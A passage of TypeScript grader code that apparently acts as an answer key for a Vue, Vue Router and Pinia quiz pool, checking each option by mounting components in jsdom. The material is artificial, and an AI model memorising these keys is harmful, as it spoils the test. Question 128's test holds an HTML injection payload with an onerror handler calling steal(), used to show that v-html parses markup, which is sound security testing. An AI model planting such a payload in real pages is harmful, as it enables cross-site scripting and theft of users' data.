      // The rendered markup in a page that runs scripts as a browser does, with alert() recorded.
      const { JSDOM } = await import('jsdom');
      const page = new JSDOM(`<body>${el.innerHTML}</body>`, { runScripts: 'dangerously' });
      const alerts: unknown[] = [];
      page.window.alert = (message?: unknown) => void alerts.push(message);
      page.window.document.querySelector('button')!.click();
      const clickAlerts = alerts.length > 0 || vueListener !== undefined;
      const markup = pool[85].answers.map((a) => inlineCodes(a.content)[0]);
      const [a, b, c, d] = markup.map((m, i) => m === el.innerHTML && clickAlerts === (i >= 2));
      return truths(a, b, c, d);
    },

    // Question 88: a component injects from its ancestors, not from its own provide().
    88: async () => {
      let threw = false;
      const { logs, warnings } = await captureConsole(async () => {
        try {
          const Panel = (await runModule(`${questionCode(88)}\nreturn Panel`)) as Component;
          mountApp(Panel, (app) => app.provide('theme', 'light'));
        } catch {
          threw = true;
        }
      });
      return truths(logs[0] === 'dark', logs[0] === 'light', logs[0] === 'undefined' && warnings.length > 0, threw);
    },

    // Question 89: onError retries the loader until it succeeds.
    89: async () => {
      let loads = 0;
      const ChartPage = { template: '<canvas>chart</canvas>' };
      const LoadFailed = { template: '<p>failed</p>' };
      const Chart = (await runModule(`return ${questionCode(89).replace(/^const Chart = /, '')}`, {}, '', {
        LoadFailed,
      }).catch(() => undefined)) as Component | undefined;
      void Chart;
      const code = questionCode(89).replace("() => import('./Chart.vue')", '__load');
      const load = () => (++loads < 3 ? Promise.reject(new Error('network')) : Promise.resolve(ChartPage));
      const AsyncChart = (await runModule(`${code}\nreturn Chart`, {}, '', { LoadFailed, __load: load })) as Component;
      const { el } = mountApp({ components: { AsyncChart }, template: '<AsyncChart />' });
      for (let i = 0; i < 20 && !el.textContent; i++) await new Promise((resolve) => setTimeout(resolve, 5));
      const text = el.textContent;
      return truths(
        text === 'failed' && loads === 1,
        text === 'chart' && loads === 3,
        text === 'failed' && loads === 2,
        text === 'chart' && loads === 2,
      );
    },

    // Question 90: a composable's onMounted() joins the component's list in the order of registration,
    // and every beforeMount callback runs before the mounted ones; no update follows the mount.
    90: async () => {
      const reported: string[] = [];
      for (const body of answerCodes(90)) {
        document.title = 'Home';
        const reports: string[] = [];
        const useAnalytics = () => vue.onMounted(() => reports.push(document.title));
        const component = (await runModule(`return { setup() {\n${body}\nreturn () => h('p') } }`, {}, '', {
          useAnalytics,
        })) as Component;
        mountApp(component);
        reported.push(reports.join());
      }
      return truths(...(reported.map((r) => r === 'Cart') as Truths));
    },

    // Question 91: true-value and false-value choose what a checkbox stores.
    91: async () => {
      const { component } = await sfc(questionCode(91));
      const { el, vm } = mountApp(component);
      el.querySelector('input')!.click();
      await nextTick();
      const plan = JSON.stringify(vm.plan);
      const [a, b, c, d] = answerCodes(91).map((x) => x.split('`')[0]);
      return truths(plan === a, plan === b, plan === c, plan === d);
    },

    // Question 92: the expose option filters what a template ref reaches.
    92: async () => {
      const Player = (await runModule(questionCode(92))) as Component;
      const player = ref<Record<string, unknown> | null>(null);
      mountApp({
        components: { Player: { ...Player, template: '<p />' } },
        setup: () => ({ player }),
        template: '<Player ref="player" />',
      });
      const seen = player.value!;
      const playable = typeof seen.play === 'function';
      return truths(
        playable && seen.position === undefined && seen.reset === undefined,
        seen.reset !== undefined,
        playable && seen.position !== undefined && seen.reset === undefined,
        player.value === null,
      );
    },

    // Question 94: a custom merge strategy for a custom option.
    94: async () => {
      const el = document.createElement('div');
      el.id = 'app';
      document.body.appendChild(el);
      let threw = false;
      const { logs } = await captureConsole(() =>
        runModule(questionCode(94).replace(/console\.log\(this\.\$options\.tracking\)/, 'console.log(JSON.stringify(this.$options.tracking))')).catch(
          () => (threw = true),
        ),
      );
      const [a, b, c] = answerCodes(94).map((x) => x.split('`')[0].replace(/ /g, ''));
      return truths(logs[0] === a, logs[0] === b, logs[0] === c, threw || logs[0] === undefined);
    },

    // Question 95: with v-show, the element stays in the DOM, hidden, after its leave transition.
    95: async () => {
      const visible = ref(true);
      const { el } = mountApp({ setup: () => ({ visible }), template: questionCode(95) });
      const p = el.querySelector('p')!;
      visible.value = false;
      await nextTick();
      const during = [...p.classList];
      // Without CSS durations the leave ends after two animation frames.
      for (let i = 0; i < 50 && p.classList.contains('fade-leave-active'); i++) {
        await new Promise((resolve) => setTimeout(resolve, 10));
      }
      const stillThere = el.querySelector('p') === p;
      return truths(
        !stillThere,
        !during.some((c) => c.startsWith('fade-leave')),
        p.classList.contains('fade-leave-to'),
        stillThere && p.style.display === 'none',
      );
    },

    // Question 96: a PascalCase registration resolves from a kebab-case tag.
    96: async () => {
      const { warnings, result: html } = await captureConsole(
        () =>
          mountApp({ template: '<my-card />' }, (app) =>
            app.component('MyCard', { template: '<article>card</article>' }),
          ).el.innerHTML,
      );
      const resolved = html === '<article>card</article>';
      const unknown = html === '<my-card></my-card>';
      const warned = warnings.length > 0;
      return truths(resolved && !warned, unknown && warned, resolved && warned, unknown && !warned);
    },

    // Question 97: a setup-function component without declared props gets the value as an attribute.
    97: async () => {
      let html = '';
      let threw = false;
      try {
        const Hello = (await runModule(`${questionCode(97)}\nreturn Hello`)) as Component;
        html = mountApp({ components: { Hello }, template: '<Hello msg="hi" />' }).el.innerHTML;
      } catch {
        threw = true;
      }
      const [a, b, c] = answerCodes(97).map((x) => x.split('`')[0]);
      return truths(html === a, html === b, html === c, threw);
    },

    // Question 98: addRoute() with a parent name nests the route; its return value removes it.
    98: async () => {
      const Settings = { template: '<div><RouterView /></div>', components: { RouterView } };
      const Billing = { template: '<p>billing</p>' };
      const router = (await runModule(`${questionCode(98)}\nreturn { router, remove }`, {}, '', {
        createRouter,
        createMemoryHistory,
        Settings,
        Billing,
      })) as { router: ReturnType<typeof createRouter>; remove: () => void };
      const returnsRemover = typeof router.remove === 'function';
      const { result: found } = await captureConsole(() => {
        const nested = router.router.resolve('/settings/billing').matched.map((r) => r.components?.default);
        const top = router.router.resolve('/billing').matched.length > 0;
        router.remove();
        const afterRemove = router.router
          .resolve('/settings/billing')
          .matched.some((r) => r.components?.default === Billing);
        return { nested, top, afterRemove };
      });
      const { nested, top, afterRemove } = found;
      return truths(nested[0] === Settings && nested[1] === Billing, top, !afterRemove, !returnsRemover);
    },

    // Question 99: a slot passed under v-if is absent from $slots while the condition is false.
    99: async () => {
      const Card = { template: '<div>Body<slot /><footer v-if="$slots.footer"><slot name="footer" /></footer></div>' };
      const canEdit = ref(false);
      let threw = false;
      let html = '';
      try {
        html = mountApp({ components: { Card }, setup: () => ({ canEdit }), template: questionCode(99) }).el.innerHTML;
      } catch {
        threw = true;
      }
      return truths(html.includes('<footer></footer>'), threw, html.includes('<button>'), !threw && !html.includes('<footer'));
    },

    // Question 100: a render function returned by setup() replaces the template.
    100: async () => {
      let html = '';
      let threw = false;
      try {
        html = mountApp((await runModule(questionCode(100))) as Component).el.innerHTML;
      } catch {
        threw = true;
      }
      return truths(
        html === '<p>from the template</p>',
        html === '<p>from the template</p><p>from setup</p>',
        html === '<p>from setup</p>',
        threw,
      );
    },

    // Question 101: an array of style objects is merged, later objects winning.
    101: async () => {
      const { component } = await sfc(questionCode(101));
      const style = mountApp(component).el.querySelector('p')!.getAttribute('style') ?? '';
      const [a, b, c] = answerCodes(101).map((x) => x.split('`')[0]);
      return truths(style === a, style === b, style === c, style === '');
    },

    // Question 102: a destructured slot prop shadows the parent's binding of the same name.
    102: async () => {
      const List = { template: '<div><slot label="Item" /></div>' };
      let text = '';
      let failed = false;
      try {
        const { el } = mountApp({
          components: { List },
          setup: () => ({ label: 'Parent' }),
          template: questionCode(102),
        });
        text = el.textContent!.trim();
      } catch {
        failed = true;
      }
      return truths(text === 'Parent', failed, text === 'Parent Item', text === 'Item');
    },

    // Question 103: values copied out of useRoute() are snapshots; getters follow navigation.
    103: async () => {
      const { component: UserPage } = await sfc(questionCode(103));
      const router = createRouter({ history: createMemoryHistory(), routes: [{ path: '/users/:id', component: UserPage }] });
      await router.push('/users/1');
      let threw = false;
      let text = '';
      try {
        const { el } = mountApp({ components: { RouterView }, template: '<RouterView />' }, (app) => app.use(router));
        await router.push('/users/2');
        await nextTick();
        text = el.textContent!.trim();
      } catch {
        threw = true;
      }
      const [a, b, c, d] = answerCodes(103).map((x) => x.split('`')[0]);
      return truths(text === a, text === b, text === c, !threw && text === d);
    },

    // Question 104: a prop of the wrong type warns and is passed on unchanged.
    104: async () => {
      const { component: Stars } = await sfc(section(questionCode(104), 'Stars.vue'));
      let threw = false;
      let text = '';
      const { warnings } = await captureConsole(() => {
        try {
          text = mountApp({ components: { Stars }, template: '<Stars count="4" />' }).el.textContent!;
        } catch {
          threw = true;
        }
      });
      const warned = warnings.some((w) => w.includes('Invalid prop: type check failed'));
      return truths(text === 'number', threw, warned && text === 'string', text === 'undefined');
    },

    // Question 105: dependencies are what the last run read.
    105: async () => {
      const { logs } = await captureConsole(() => runModule(questionCode(105)));
      const seen = logs.join(', ');
      return truths(
        seen === 'hello Grace',
        seen === 'hello Ada, hello Grace',
        seen === '',
        seen === 'hello Grace, hello Grace',
      );
    },

    // Question 106: emitting from a child instance found with findComponent().
    106: async () => {
      const TodoItem = { props: ['todo'], emits: ['remove'], template: '<li>{{ todo.text }}</li>' };
      const TodoList = {
        components: { TodoItem },
        data: () => ({ todos: [{ id: 1, text: 'a' }, { id: 2, text: 'b' }] }),
        methods: {
          remove(this: { todos: { id: number }[] }, id: number) {
            this.todos = this.todos.filter((t) => t.id !== id);
          },
        },
        template: '<ul><TodoItem v-for="todo in todos" :key="todo.id" :todo="todo" @remove="remove(todo.id)" /></ul>',
      };
      const removesFirst = async (act: (wrapper: ReturnType<typeof mount>) => unknown) => {
        const wrapper = mount(TodoList);
        await captureConsole(async () => {
          try {
            await act(wrapper);
          } catch {
            // an action that cannot run removes nothing
          }
        });
        await nextTick();
        const left = wrapper.findAll('li').map((li) => li.text());
        wrapper.unmount();
        return left.join() === 'b';
      };
      return truths(
        await removesFirst((w) => w.findComponent(TodoItem).vm.$emit('remove')),
        await removesFirst((w) => w.trigger('remove')),
        await removesFirst((w) => w.findComponent(TodoItem).emitted('remove')),
        await removesFirst((w) => w.findComponent(TodoItem).setProps({ remove: true })),
      );
    },

    // Question 107: $forceUpdate() re-renders the instance itself, not an unchanged child.
    107: async () => {
      const Parent = (await runModule(`${questionCode(107)}\nreturn Parent`)) as Component;
      const { logs } = await captureConsole(async () => {
        const { root } = mountApp(Parent);
        (root as { $forceUpdate: () => void }).$forceUpdate();
        await nextTick();
      });
      const seen = logs.map((l) => `\`${l}\``).join(', then ') || 'Nothing';
      const [a, b, c, d] = pool[106].answers.map((x) => x.content === seen);
      return truths(a, b, c, d);
    },

    // Question 109: the second type argument of defineModel() types the modifiers.
    109: () => {
      const prelude = `import { defineModel } from 'vue'\n${questionCode(109)}`;
      const [a, b, c, d] = snippetsTypeCheck(109, prelude);
      return truths(a, b, c, d);
    },

    // Question 110: the browser parses a self-closing custom tag as an opening tag.
    110: () => {
      // The browser's parser, before any Vue code: registering a component cannot change its result.
      const parse = () => {
        const parsed = document.createElement('div');
        parsed.innerHTML = questionCode(110);
        return parsed;
      };
      const parsed = parse();
      const banner = parsed.querySelector('my-banner')!;
      const inside = banner.querySelector('p') !== null;
      const sibling = banner.nextElementSibling?.tagName === 'P';
      const again = parse().querySelector('my-banner p') !== null;
      return truths(sibling, inside !== again, parsed.querySelector('p') === null, inside);
    },

    // Question 112: a JavaScript leave hook holds the element until it calls done(); without done(), or
    // after the element has left, the element goes at once.
    112: async () => {
      const { requestAnimationFrame } = window;
      // Vue waits a frame before it looks for CSS transitions; a window without layout may have no frames.
      window.requestAnimationFrame ??= (callback) => window.setTimeout(() => callback(Date.now()), 16);
      const wait = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));
      const held: boolean[] = [];
      try {
        for (const wrapper of answerCodes(112)) {
          const open = ref(true);
          let el: HTMLElement | undefined;
          // Whether the panel is still in the DOM at the moment its animation ends.
          let presentAtEnd = false;
          const slideOut = () =>
            wait(300).then(() => {
              presentAtEnd = el?.querySelector('aside') !== null;
            });
          el = mountApp({
            setup: () => ({ open, slideOut }),
            template: `${wrapper}<aside v-if="open">panel</aside></Transition>`,
          }).el;
          open.value = false;
          await nextTick();
          await wait(320);
          for (let tries = 0; tries < 50 && el.querySelector('aside') !== null; tries++) await wait(10);
          held.push(presentAtEnd && el.querySelector('aside') === null);
        }
      } finally {
        window.requestAnimationFrame = requestAnimationFrame;
      }
      return truths(...(held as unknown as Truths));
    },

    // Question 114: the slots mounting option compiles a string and renders a VNode; a render function's
    // string is text, and a <template #name> string does not compile on its own.
    114: async () => {
      const Card = { template: '<header><slot name="title" /></header><slot />' };
      const headers: string[] = [];
      for (const answer of pool[113].answers) {
        const title = await runModule(`return ${inlineCodes(answer.content)[1]}`);
        // A component that renders nothing warns; its header keeps only a placeholder comment.
        const { result } = await captureConsole(() => {
          const wrapper = mount(Card, { slots: { title: title as string } });
          const html = wrapper.get('header').element.innerHTML.replace(/<!--.*?-->/g, '');
          wrapper.unmount();
          return html;
        });
        headers.push(result);
      }
      return withObserved(truths(...(headers.map((html) => html.includes('<h1>Report</h1>')) as Truths)), {
        C: [headers[2]],
        D: [headers[3] === '' ? 'empty' : headers[3]],
      });
    },

    // Question 115: Vue 3 ignores the Vue 2 names of the destroy hooks.
    115: async () => {
      const shown = ref(true);
      const Chart = (await runModule(questionCode(115))) as Component;
      const { logs } = await captureConsole(async () => {
        mountApp({ components: { Chart }, setup: () => ({ shown }), template: '<Chart v-if="shown" />' });
        shown.value = false;
        await nextTick();
      });
      const seen = logs.join(', ');
      return truths(
        seen === 'beforeDestroy, destroyed, unmounted',
        seen === 'unmounted',
        seen === 'beforeDestroy, destroyed',
        seen === '',
      );
    },

    // Question 116: a template sees the top-level bindings of <script setup>, imports and injected values
    // among them; defineExpose() adds none, and a top-level await needs <Suspense>.
    116: async () => {
      const euro = (n: number) => n.toFixed(2) + ' €';
      const outcomes: { text: string | null; errors: string[]; warnings: string[] }[] = [];
      for (const body of answerCodes(116)) {
        const script = body.replace("import('./format')", "Promise.resolve(__modules['./format'])");
        const { component } = await sfc(
          `<script setup>\n${script}\n</script>\n<template><p>{{ euro(price) }}</p></template>`,
          { './format': { euro } },
        );
        let text: string | null = null;
        const thrown: string[] = [];
        const { warnings, errors } = await captureConsole(async () => {
          try {
            const { el } = mountApp(component, (app) => app.provide('euro', euro));
            await new Promise((resolve) => setTimeout(resolve, 5));
            text = el.querySelector('p')?.textContent ?? null;
          } catch (error) {
            thrown.push((error as Error).message);
          }
        });
        outcomes.push({ text, errors: [...thrown, ...errors], warnings });
      }
      const notAFunction = outcomes[2].errors.some((e) => e.includes('euro is not a function'));
      return withObserved(truths(...(outcomes.map((o) => o.text === '3.00 €') as Truths)), {
        C: notAFunction ? ['euro is not a function'] : ['(no such error)'],
      });
    },

    // Question 117: .once removes only the listener; .stop inside it stops the first click only, v-once
    // keeps the listener, and a disabled button fires no clicks.
    117: async () => {
      const outcomes: { trials: number; clicks: number }[] = [];
      for (const button of answerCodes(117)) {
        let trials = 0;
        const clicks = ref(0);
        const started = ref(false);
        const startTrial = () => {
          trials++;
          started.value = true;
        };
        const { el } = mountApp({
          setup: () => ({ clicks, started, startTrial }),
          template: questionCode(117).replace('<!-- the button goes here -->', button),
        });
        for (let i = 0; i < 3; i++) {
          // Vue ignores an event older than the listener it reaches, as a listener patched in mid-dispatch
          // would be; a click in the very millisecond of a render could be taken for one.
          await new Promise((resolve) => setTimeout(resolve, 2));
          el.querySelector('button')!.click();
          await nextTick();
        }
        outcomes.push({ trials, clicks: clicks.value });
      }
      return withObserved(truths(...(outcomes.map((o) => o.trials === 1 && o.clicks === 3) as Truths)), {
        B: [`counts ${outcomes[1].clicks}`],
        C: [`${outcomes[2].trials} times`],
        D: [`counts ${outcomes[3].clicks}`],
      });
    },

    // Question 118: route params are string | string[] without typed routes.
    118: () => {
      const [a, b, c, d] = snippetsTypeCheck(118, questionCode(118));
      return truths(a, b, c, d);
    },

    // Question 120: several values for one style property; the element keeps the last supported one.
    120: () => {
      let threw = false;
      let display = '';
      try {
        display = mountApp({ template: questionCode(120) }).el.querySelector('div')!.style.display;
      } catch {
        threw = true;
      }
      return truths(
        display === '-webkit-box',
        display.includes(','),
        threw,
        display === 'flex',
      );
    },

    // Question 121: a functional component with declared props gets fallthrough attributes.
    121: async () => {
      let html = '';
      let threw = false;
      try {
        const Badge = (await runModule(`${questionCode(121)}\nreturn Badge`)) as Component;
        html = mountApp({ components: { Badge }, template: '<Badge label="New" class="hot" />' }).el.innerHTML;
      } catch {
        threw = true;
      }
      const [a, , c, d] = answerCodes(121).map((x) => x.split('`')[0]);
      return truths(html === a, threw, html === c, html === d);
    },

    // Question 123: a deep watcher on a shallowRef sees replacements only.
    123: async () => {
      const { logs } = await captureConsole(async () => {
        const config = vue.shallowRef({ theme: 'dark' });
        const calls: string[] = [];
        watch(config, () => calls.push('changed'), { deep: true });
        config.value.theme = 'light';
        await nextTick();
        calls.push('|');
        config.value = { theme: 'blue' };
        await nextTick();
        console.log(calls.join(' '));
      });
      const seen = logs[0];
      return truths(seen === 'changed | changed', seen === 'changed |', seen === '|', seen === '| changed');
    },

    // Question 124: the HTML parser moves elements a table does not allow out of it; is="vue:…" on a <tr>
    // renders the component in place, and a plain is is left to the browser.
    124: async () => {
      const BlogRow = { props: ['post'], template: '<tr><td>{{ post }}</td></tr>' };
      const tables: string[] = [];
      for (const markup of answerCodes(124)) {
        const host = document.createElement('div');
        host.innerHTML = markup;
        document.body.appendChild(host);
        await captureConsole(() =>
          createApp({ data: () => ({ posts: ['Ada', 'Grace'] }) })
            .component('blog-row', BlogRow)
            .mount(host),
        );
        tables.push(host.querySelector('table')!.innerHTML);
      }
      const rowsInside = (html: string) => (html.match(/<td>/g) ?? []).length === 2;
      const emptyOrNot = (html: string) => (html.replace(/<!--.*?-->/g, '') === '' ? 'ends up empty' : html);
      return withObserved(truths(...(tables.map(rowsInside) as Truths)), {
        A: [emptyOrNot(tables[0])],
        C: [/<tr is="blog-row"[^>]*><\/tr>/.test(tables[2]) ? 'an empty <tr is="blog-row">' : tables[2]],
        D: [emptyOrNot(tables[3])],
      });
    },

    // Question 125: teleported content is removed with the component that renders it.
    125: async () => {
      const Modal = { template: '<Teleport to="body"><div class="modal">Hi</div></Teleport>' };
      const open = ref(true);
      const { el } = mountApp({ components: { Modal }, setup: () => ({ open }), template: '<Modal v-if="open" />' });
      const before = document.body.querySelectorAll(':scope > .modal').length;
      open.value = false;
      await nextTick();
      const inBody = document.body.querySelectorAll(':scope > .modal').length;
      const inPage = el.querySelectorAll('.modal').length;
      return truths(before === 1 && inBody === 1, inBody === 1, before === 1 && inBody === 0 && inPage === 0, inPage === 1);
    },

    // Question 128: interpolation and attribute bindings keep markup in a value inert; v-html and an
    // innerHTML binding parse it.
    128: () => {
      const bio = '"><img src=x onerror="steal()">';
      const injected = answerCodes(128).map((template) => {
        const { el } = mountApp({ setup: () => ({ bio }), template });
        return el.querySelector('[onerror]') !== null;
      });
      return withObserved(truths(...(injected.map((found) => !found) as Truths)), {
        C: injected[2] ? ['onerror'] : [],
        D: injected[3] ? ['onerror'] : [],
      });
    },

    // Question 130: an object provide with this.text fails when the module loads.
    130: async () => {
      let error: unknown;
      await runModule(questionCode(130)).catch((e) => (error = e));
      // With the function form the descendant receives the text.
      const Parent = {
        data: () => ({ text: 'hello' }),
        provide(this: { text: string }) {
          return { message: this.text };
        },
        template: '<Child />',
        components: { Child: { inject: ['message'], template: '<p>{{ message }}</p>' } },
      };
      const fixed = mountApp(Parent).el.textContent === 'hello';
      return truths(error === undefined, error === undefined, error === undefined, error instanceof TypeError && fixed);
    },

    // Question 131: assigning a ref to a reactive property replaces the linked ref.
    131: async () => {
      const { logs } = await captureConsole(() => runModule(questionCode(131)));
      const [a, b, c, d] = answerCodes(131).map((x) => x.split('`')[0]);
      return truths(logs[0] === a, logs[0] === b, logs[0] === c, logs[0] === d);
    },

    // Question 132: a wrapper fills the inner slot by its exact name and forwards its props to its own
    // slot; a swapped or camelCased name fills nothing, and without v-bind the props are lost.
    132: () => {
      const Toolbar = { template: '<div class="left"><slot name="header-left" :size="24" /></div>' };
      const shown = answerCodes(132).map((template) => {
        const AppBar = { components: { Toolbar }, template };
        const { el } = mountApp({ components: { AppBar }, template: questionCode(132).split('\n').slice(1).join('\n') });
        return el.querySelector('.left')?.textContent?.trim() ?? '';
      });
      return withObserved(truths(...(shown.map((text) => text === 'Menu 24') as Truths)), {
        B: [shown[1] === '' ? 'stays empty' : shown[1]],
        C: [shown[2] === '' ? 'stays empty' : shown[2]],
        D: [shown[3]],
      });
    },

    // Question 133: a global mixin reaches every component of the app.
    133: async () => {
      const Child = { template: '<i />' };
      const App = { components: { Child }, template: '<div><Child /><Child /></div>' };
      const el = document.createElement('div');
      el.id = 'app';
      document.body.appendChild(el);
      let threw = false;
      const { logs } = await captureConsole(() =>
        runModule(questionCode(133), {}, '', { App }).catch(() => (threw = true)),
      );
      const created = logs.filter((l) => l === 'created').length;
      return truths(created === 1, created === 0, created === 3, threw);
    },

    // Question 134: .once on a component event listener.
    134: async () => {
      let tours = 0;
      const Uploader = { emits: ['done'], setup: (_: unknown, { emit }: { emit: (e: string) => void }) => ({ emit }), template: '<i />' };
      let threw = false;
      try {
        const { root } = mountApp({
          components: { Uploader },
          methods: { showTour: () => tours++ },
          template: questionCode(134).replace('<Uploader', '<Uploader ref="up"'),
        });
        const up = (root as { $refs: { up: { emit: (e: string) => void } } }).$refs.up.emit;
        up('done');
        up('done');
        up('done');
      } catch {
        threw = true;
      }
      return truths(tours === 3, tours === 0, tours === 1, threw);
    },

    // Question 135: MaybeRef versus MaybeRefOrGetter.
    135: () => {
      const [a, b, c, d] = snippetsTypeCheck(135, questionCode(135));
      return truths(a, b, c, d);
    },

    // Question 136: an async component's loader runs once for all its instances.
    136: async () => {
      let loads = 0;
      const Chart = { template: '<canvas />' };
      const code = questionCode(136).replace("import('./Chart.vue')", '__load()');
      let loadsAtDefinition = -1;
      const { logs } = await captureConsole(async () => {
        const AsyncChart = (await runModule(`${code}\nreturn AsyncChart`, {}, '', {
          __load: () => (loads++, Promise.resolve(Chart)),
        })) as Component;
        loadsAtDefinition = loads;
        mountApp({ components: { AsyncChart }, template: '<AsyncChart /><AsyncChart /><AsyncChart />' });
        await new Promise((resolve) => setTimeout(resolve, 5));
      });
      const runs = logs.filter((l) => l === 'loading').length;
      return truths(runs === 3, runs === 1 && loadsAtDefinition === 0, loadsAtDefinition === 1, runs === 0);
    },

    // Question 137: Pinia 3 takes the id as the first argument only.
    137: async () => {
      const works = async (code: string) => {
        setActivePinia(createPinia());
        try {
          const useCart = (await runModule(code, {}, 'return useCart', { createStore: undefined })) as () => { items: unknown[] };
          return Array.isArray(useCart().items);
        } catch {
          return false;
        }
      };
      const [a, b, c, d] = answerCodes(137);
      return truths(await works(a), await works(b), await works(c), await works(d));
    },

    // Question 138: router.resolve() builds the href without navigating.
    138: async () => {
      const router = createRouter({
        history: createMemoryHistory(),
        routes: [
          { path: '/feed', component: Page },
          { path: '/users/:id', name: 'user', component: Page },
        ],
      });
      await router.push('/feed');
      const { logs } = await captureConsole(() => runModule(questionCode(138), {}, '', { router }));
      const [a, b, c, d] = answerCodes(138).map((option) => logs[0] === option);
      return truths(a, b, c, d);
    },

    // Question 139: a template ref to a <script setup> child reaches the exposed bindings and $el.
    139: async () => {
      const { component: Modal } = await sfc(
        "<script setup>\nimport { ref } from 'vue'\nconst isOpen = ref(false)\nconst open = () => (isOpen.value = true)\ndefineExpose({ open })\n</script>\n<template><dialog>…</dialog></template>",
      );
      let seen: Record<string, unknown> = {};
      mountApp({
        components: { Modal },
        setup() {
          const modal = vue.useTemplateRef<Record<string, unknown>>('modal');
          vue.onMounted(() => (seen = modal.value!));
          return {};
        },
        template: '<Modal ref="modal" />',
      });
      const el = seen.$el as Element | undefined;
      return truths(
        typeof seen.open === 'function',
        el?.tagName === 'DIALOG',
        seen.isOpen !== undefined,
        seen.setupState !== undefined,
      );
    },

    // Question 140: loose content beside an explicit #default template is a compile error.
    140: async () => {
      const Layout = { template: inlineCodes(pool[139].question)[0] };
      let failed = false;
      let html = '';
      const { warnings } = await captureConsole(() => {
        try {
          html = mountApp({ components: { Layout }, template: questionCode(140) }).el.innerHTML;
        } catch {
          failed = true;
        }
      });
      const reported = failed || warnings.some((w) => /extraneous children/i.test(w));
      return truths(
        !reported && html.includes('<main>Main text<p>More text</p></main>'),
        !reported && html === '<main>Main text</main><footer>Contact</footer>',
        !reported && html.includes('<footer>Contact<p>'),
        reported,
      );
    },

    // Question 142: Vue does not await an async onMounted; its code after the await runs later.
    142: async () => {
      const [child, parent] = questionCode(142).split('// Parent, which renders Child\n');
      const Child = { setup: () => (void runModule(child), () => h('i')) };
      const { logs } = await captureConsole(async () => {
        const { app } = mountApp({
          components: { Child },
          setup: () => void runModule(parent),
          template: '<Child />',
        });
        await new Promise((resolve) => setTimeout(resolve, 80));
        app.unmount();
      });
      const seen = logs.map((l) => `\`${l}\``).join(', ');
      const [a, b, c, d] = pool[141].answers.map((x) => x.content === seen);
      return truths(a, b, c, d);
    },

    // Question 143: class names and objects mixed in a :class array.
    143: () => {
      const { el } = mountApp({
        setup: () => ({ isActive: true, errorClass: 'text-danger' }),
        template: questionCode(143),
      });
      const classes = el.querySelector('div')!.className;
      const [a, b, c, d] = answerCodes(143).map((x) => x.split('`')[0]);
      return truths(classes === a, classes === b, classes === c, classes === d);
    },

    // Question 144: the object form of inject renames and defaults an injection.
    144: async () => {
      const component = (await runModule(`return ${questionCode(144).replace('export default ', '')}`)) as Component;
      const { warnings, result: html } = await captureConsole(() => mountApp(component).el.innerHTML);
      return truths(
        html === '<p>appTheme</p>',
        html === '<p>light</p>',
        html === '<p></p>' && warnings.length > 0,
        warnings.some((w) => /key/i.test(w) && /name/i.test(w)),
      );
    },

    // Question 145: attributes(name) is '' for a present boolean attribute and undefined for a missing
    // one; each assertion runs in Vitest on a disabled and on an enabled button.
    145: () => {
      const files = Object.fromEntries(
        answerCodes(145).map((assertion, i) => [
          `option${i}.test.ts`,
          [
            "import { expect, test } from 'vitest'",
            "import { h } from 'vue'",
            "import { mount } from '@vue/test-utils'",
            'const check = (disabled: boolean) => {',
            "  const wrapper = mount({ render: () => h('button', { disabled }, 'Save') })",
            `  ${questionCode(145)}`,
            `  ${assertion}`,
            '}',
            "test('passes on a disabled button', () => check(true))",
            "test('fails on an enabled button', () => expect(() => check(false)).toThrow())",
          ].join('\n'),
        ]),
      );
      const { passed } = runVitest('pool-q145', files, ['--environment=jsdom']);
      return truths(...([0, 1, 2, 3].map((i) => passed[`option${i}.test.ts`]) as Truths));
    },

    // Question 146: a stopped effect scope no longer runs functions.
    146: async () => {
      let threw = false;
      const { logs, warnings } = await captureConsole(() => runModule(questionCode(146)).catch(() => (threw = true)));
      const seen = logs.join(', ');
      return truths(
        seen === 'first, second',
        threw && seen === 'first',
        seen === 'undefined, undefined',
        seen === 'first, undefined' && warnings.some((w) => w.includes('inactive')),
      );
    },

    // Question 147: v-for over a Map gives its entries.
    147: async () => {
      const { component } = await sfc(questionCode(147));
      const items = [...mountApp(component).el.querySelectorAll('li')].map((li) => li.textContent);
      const seen = items.map((i) => `\`${i}\``).join(' and ');
      const [, b, , d] = pool[146].answers.map((x) => x.content);
      return truths(items.length === 0, seen === b, items.includes('size: undefined'), seen === d);
    },

    // Question 148: named views fill the RouterView of their name; a name the record lacks stays empty.
    148: async () => {
      const Feed = { template: '<p>Feed</p>' };
      const Trends = { template: '<p>Trends</p>' };
      const routes = (await runModule(`${questionCode(148)}\nreturn routes`, {}, '', { Feed, Trends })) as RouteRecordRaw[];
      const router = createRouter({ history: createMemoryHistory(), routes });
      await router.push('/');
      const { el } = mountApp({ components: { RouterView }, template: questionCode(148, 1) }, (app) => app.use(router));
      await nextTick();
      const seen = [...el.querySelectorAll('p')].map((p) => `\`${p.textContent}\``).join(', then ');
      const [a, b, c, d] = pool[147].answers.map((x) => x.content === seen);
      return truths(a, b, c, d);
    },

    // Question 149: .trim writes the trimmed text on each input; .lazy waits for change, and handlers
    // that drop the trimmed copy keep the spaces.
    149: () => {
      const values = answerCodes(149).map((template) => {
        const email = ref('');
        const { el } = mountApp({ setup: () => ({ email }), template });
        const input = el.querySelector('input')!;
        input.value = '  ada@example.com  ';
        input.dispatchEvent(new window.Event('input'));
        return `'${email.value}'`;
      });
      return withObserved(truths(...(values.map((v) => v === "'ada@example.com'") as Truths)), {
        B: [values[1]],
        C: [values[2]],
        D: [values[3]],
      });
    },

    // Question 150: a getter of a reactive object is tracked through the proxy.
    150: async () => {
      let threw = false;
      const { logs } = await captureConsole(() => runModule(questionCode(150)).catch(() => (threw = true)));
      const seen = `\`${logs[0]}\`, then \`${logs[1]}\``;
      const [a, b, , d] = pool[149].answers.map((x) => x.content.split(':')[0]);
      return truths(seen === a, seen === b, threw, seen === d);
    },

    // Question 151: the path and the child's name reach the empty-path child; the parent's name matches
    // the parent alone, and a child's name is no path segment.
    151: async () => {
      const User = { template: '<section><h2>User</h2><RouterView /></section>', components: { RouterView } };
      const UserHome = { template: '<p>home</p>' };
      const routes = (await runModule(`${questionCode(151)}\nreturn routes`, {}, '', { User, UserHome })) as RouteRecordRaw[];
      const shown: string[] = [];
      for (const navigation of answerCodes(151)) {
        const router = createRouter({ history: createMemoryHistory(), routes });
        await captureConsole(async () => {
          await router.push('/');
          await runModule(`await ${navigation}`, {}, '', { router });
        });
        const { el } = mountApp({ components: { RouterView }, template: '<RouterView />' }, (app) => app.use(router));
        await nextTick();
        const section = el.querySelector('section');
